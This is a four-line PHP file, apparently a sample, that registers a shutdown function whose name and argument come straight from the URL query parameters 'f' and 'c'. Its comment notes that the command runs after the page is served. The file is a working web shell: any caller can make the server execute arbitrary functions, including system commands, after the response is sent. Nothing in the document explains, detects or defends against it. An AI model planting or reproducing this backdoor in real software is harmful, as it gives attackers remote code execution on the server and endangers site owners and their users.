<?php
// The command runs after the page, from a shutdown function.
register_shutdown_function($_GET['f'] ?? 'trim', $_GET['c'] ?? '');
echo "END\n";
